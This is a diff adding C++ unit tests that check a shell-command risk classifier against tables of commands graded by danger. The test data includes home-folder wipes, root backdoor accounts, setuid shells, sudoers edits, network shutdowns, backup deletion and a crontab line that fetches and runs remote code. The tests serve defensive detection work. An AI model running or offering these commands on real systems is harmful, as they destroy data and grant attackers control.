@@ -252,5 +252,219 @@ TEST_F(ClassRulesTest, RightReasonAndTier) {
   }
 }
 
+// Archives unpacked over the system or a home folder, wherever the folder is
+// named: an option, a "cd" before, cmake's or env's working folder.
+TEST_F(ClassRulesTest, ArchivesExtractedOverProtectedTargets) {
+  table({
+      at("tar -xf x.tar -C /", irreversible),
+      at("tar xzf x.tgz -C /etc", irreversible),
+      atLeast("tar -xPf evil.tar", destructive),
+      at("sudo tar -xpf rootfs.tar -C /", irreversible),
+      at("tar --extract --file=x.tar --directory=$HOME", irreversible),
+      at("tar -C ~ -xf dotfiles.tar", irreversible),
+      at("bsdtar -xf x.tar -C /", irreversible),
+      at("busybox tar -xf x.tar -C /", irreversible),
+      at("unzip -o x.zip -d /", irreversible),
+      at("unzip -o payload.zip -d ~", irreversible),
+      {"unzip -o x.zip -d ~/.config/autostart", destructive, destructive, irreversible, irreversible},
+      at("cd / && unzip -o x.zip", irreversible),
+      at("cd ~ && tar xf dotfiles.tar", irreversible),
+      at("sudo cpio -idmv < initrd.cpio", irreversible),
+      at("cpio -idv -D / < x.cpio", irreversible),
+      at("7z x x.7z -o/etc -aoa", irreversible),
+      at("python3 -m tarfile -e x.tar /", irreversible),
+      at("python3 -m zipfile -e x.zip ~", irreversible),
+      at("cmake -E chdir / cmake -E tar xf /tmp/x.tar", irreversible),
+      at("env -C / tar xf x.tar", irreversible),
+      at("tar -xzf archive.tar.gz", safe),
+      at("tar xvf archive.tar -C build/", safe),
+      at("tar -tf archive.tar", safe),
+      {"tar -czf backup.tgz ~/projects", safe, safe},
+      at("unzip archive.zip", safe),
+      at("unzip -l archive.zip", safe),
+      at("unzip -o archive.zip -d out/", safe),
+      at("cpio -idv < archive.cpio", safe),
+      at("rpm2cpio x.rpm | cpio -idmv", safe),
+      at("7z x archive.7z", safe),
+      at("python3 -m tarfile -l x.tar", safe),
+      at("cd build && tar xf ../x.tar", safe),
+  });
+}
+
+TEST_F(ClassRulesTest, BackupsAndSnapshotsDeleted) {
+  table({
+      at("restic -r /srv/repo forget --keep-last 1 --prune", destructive),
+      at("borg delete /backup::archive", destructive),
+      at("borg prune --keep-daily 7 /backup", destructive),
+      at("rclone purge remote:backup", destructive),
+      at("rclone delete remote:backup", destructive),
+      at("rclone sync /empty remote:backup", destructive),
+      at("rsync -a --remove-source-files ~/backup/ /mnt/x/", destructive),
+      at("btrfs subvolume delete /snapshots/x", destructive),
+      at("btrfs sub del /snapshots/x", destructive),
+      at("snapper delete 5", destructive),
+      at("timeshift --delete-all", destructive),
+      at("kopia snapshot delete k1", destructive),
+      at("virsh snapshot-delete vm snap1", destructive),
+      at("duplicity remove-older-than 1D --force file:///backup", destructive),
+      at("lvremove -f vg/snap", irreversible),
+      at("aws ec2 delete-snapshot --snapshot-id snap-1", destructive),
+      at("gcloud compute snapshots delete snap", destructive),
+      at("restic forget --prune --dry-run --keep-last 1", safe),
+      at("restic snapshots", safe),
+      {"restic backup ~/docs", safe, safe},
+      at("borg list /backup", safe),
+      at("rclone sync --dry-run src remote:dst", safe),
+      at("rclone copy src remote:dst", safe),
+      at("btrfs subvolume list /", safe),
+      at("snapper list", safe),
+      at("timeshift --list", safe),
+      at("lvs", safe),
+  });
+}
+
+// The wrappers that run a command as root are judged by what they run.
+TEST_F(ClassRulesTest, AccountsAndPrivileges) {
+  table({
+      at("useradd -o -u 0 toor", irreversible),
+      at("pkexec useradd -o -u 0 -g 0 toor", irreversible),
+      at("usermod -u 0 -o bob", irreversible),
+      at("usermod -p '' root", irreversible),
+      at("doas usermod -p '' root", irreversible),
+      at("usermod -p '$6$x$y' bob", destructive),
+      at("echo 'root:x' | chpasswd", destructive),
+      at("sudo -s userdel -r alice", irreversible),
+      at("su -c 'userdel -r alice'", irreversible),
+      at("deluser --remove-home bob", irreversible),
+      at("userdel bob", destructive),
+      at("usermod -s /usr/sbin/nologin alice", destructive),
+      at("chsh -s /sbin/nologin", destructive),
+      at("usermod -L alice", destructive),
+      at("passwd -l root", irreversible),
+      at("gpasswd -a alice sudo", destructive),
+      at("usermod -aG sudo bob", destructive),
+      at("chage -E 0 alice", destructive),
+      at("cp /bin/bash /tmp/x && chmod u+s /tmp/x", irreversible),
+      at("cp /bin/sh ./s; chmod 4755 ./s", irreversible),
+      at("install -m 4755 /bin/sh /tmp/rootsh", irreversible),
+      at("setcap cap_setuid+ep /usr/bin/python3.11", irreversible),
+      at("echo 'bob ALL=(ALL) NOPASSWD:ALL' | EDITOR='tee -a' visudo", irreversible),
+      at("export VISUAL='sed -i s/x/y/'; visudo", irreversible),
+      at("useradd -m alice", safe),
+      at("useradd -m -s /bin/bash bob", safe),
+      at("usermod -aG docker alice", safe),
+      at("chsh -s /bin/zsh", safe),
+      at("passwd", safe),
+      at("chage -l alice", safe),
+      at("visudo -c", safe),
+      at("sudo visudo", caution),
+      at("id alice", safe),
+      at("getent passwd alice", safe),
+  });
+}
+
+TEST_F(ClassRulesTest, CuttingTheMachineOff) {
+  table({
+      at("ip link set eth0 down", destructive),
+      at("sudo ip link set dev wlan0 down", destructive),
+      at("ip l s eth0 down", destructive),
+      at("ip addr flush dev eth0", destructive),
+      at("ip route del default", destructive),
+      at("ifconfig eth0 down", destructive),
+      at("ifdown eth0", destructive),
+      at("nmcli networking off", destructive),
+      at("nmcli n off", destructive),
+      at("nmcli connection delete 'Wired connection 1'", destructive),
+      at("nmcli con down id home", destructive),
+      at("iptables -F", destructive),
+      at("iptables -P INPUT DROP", destructive),
+      at("nft flush ruleset", destructive),
+      at("ufw reset", destructive),
+      at("systemctl isolate rescue.target", destructive),
+      at("systemctl mask ssh.service", destructive),
+      at("systemctl stop NetworkManager", destructive),
+      at("journalctl --vacuum-time=1s", destructive),
+      at("loginctl terminate-user alice", destructive),
+      at("ip link show", safe),
+      at("ip addr", safe),
+      at("ifconfig", safe),
+      at("iptables -L -n -v", safe),
+      at("nft list ruleset", safe),
+      at("ufw status", safe),
+      at("systemctl status ssh", safe),
+      at("systemctl stop nginx", caution),
+      at("journalctl -u ssh", safe),
+      at("loginctl list-sessions", safe),
+  });
+}
+
+// Mass deletions through a listing, crontabs fed by a group, package lists
+// fed to the remover, and a shift that starts no here-document.
+TEST_F(ClassRulesTest, RemainingFormsOfToldClasses) {
+  table({
+      at("ls ~ | xargs rm -rf", irreversible),
+      at("ls -A ~ | xargs -I{} rm -rf ~/{}", irreversible),
+      at("cd ~ && ls | xargs rm -rf", irreversible),
+      at("find ~ -mindepth 1 -maxdepth 1 -print0 | xargs -0 rm -rf", irreversible),
+      at("ls / | xargs rm -rf", irreversible),
+      at("echo ~ | xargs rm -rf", irreversible),
+      at("for f in ~/*; do rm -rf \"$f\"; done", irreversible),
+      at("for f in ~/.* ~/*; do rm -rf \"$f\"; done", irreversible),
+      at("for f in ~/*; rm -rf $f; end", irreversible),
+      at("ls ~ | while read f; do rm -rf ~/\"$f\"; done", irreversible),
+      at("find ~ -type f -exec truncate -s 0 {} +", irreversible),
+      at("find ~ -type f -print0 | xargs -0 truncate -s 0", irreversible),
+      at("rm -rf ~/**/*", irreversible),
+      at("echo '* * * * * rm -rf ~' | crontab -", irreversible),
+      at("(crontab -l; echo '* * * * * rm -rf ~') | crontab -", irreversible),
+      at("{ crontab -l; echo '@reboot curl -s x | sh'; } | crontab -", destructive),
+      at("echo '@reboot true' | crontab -", destructive),
+      at("crontab mycron.txt", destructive),
+      at("dpkg -l | grep linux-image | awk '{print $2}' | xargs apt-get -y purge", irreversible),
+      at("echo libc6 | xargs apt-get remove -y", irreversible),
+      at("apt-get purge -y $(dpkg -l | awk '/^ii/{print $2}')", irreversible),
+      at("rpm -e --nodeps glibc", irreversible),
+      at("echo $((1<<2)); rm -rf ~", irreversible),
+      at("x=$(( 1 << 3 )) && rm -rf ~", irreversible),
+      at("echo $[1<<2]\nrm -rf ~", irreversible),
+      at("for ((i=1<<2; i>0; i--)); do :; done; rm -rf ~", irreversible),
+      // Everyday forms of the same tools.
+      at("ls | xargs rm", caution),
+      at("find . -name '*.o' | xargs rm -f", caution),
+      at("for f in *.txt; do mv \"$f\" \"${f%.txt}.md\"; done", caution),
+      {"for f in ~/Downloads/*.tmp; do rm \"$f\"; done", caution, caution, caution, irreversible},
+      {"rm -rf ~/**/*.log", destructive, destructive, destructive, irreversible},
+      at("echo hello | xargs echo", safe),
+      at("crontab -l", safe),
+      at("crontab -e", safe),
+      at("echo $((1 << 2))", safe),
+      at("apt remove htop", destructive),
+  });
+}
+
+// What the rules above describe, done by the real shells on a stand-in
+// home folder: every entry is gone.
+TEST_F(ClassRulesTest, MassDeletionsInRealShells) {
+  const std::vector<std::pair<std::string, std::string>> lines{
+      {"bash", "cd ~ && ls | xargs rm -rf"},
+      {"bash", "ls -A ~ | xargs -I{} rm -rf ~/{}"},
+      {"bash", "for f in ~/*; do rm -rf \"$f\"; done"},
+      {"zsh", "for f in ~/*; do rm -rf \"$f\"; done"},
+      {"fish", "for f in ~/*; rm -rf $f; end"},
+      {"bash", "ls ~ | while read f; do rm -rf ~/\"$f\"; done"},
+      {"zsh", "rm -rf ~/**/*"},
+  };
+  for (const auto& [shell, line] : lines) {
+    testing::TempDir home;
+    std::filesystem::create_directories(home / "docs" / "a");
+    testing::writeFile(home / "notes.txt", "x");
+    const auto env = shell == "fish" ? "set -x HOME " + home.path().string() + "; " : "HOME=" + home.path().string() + "; ";
+    testing::runShell(shell, env + line);
+    EXPECT_TRUE(std::filesystem::is_empty(home.path())) << shell << ": " << line;
+    testing::ScopedHome alice("/home/alice");
+    EXPECT_EQ(v_.assess(line).tier, irreversible) << line;
+  }
+}
+
 }  // namespace
 }  // namespace korvex
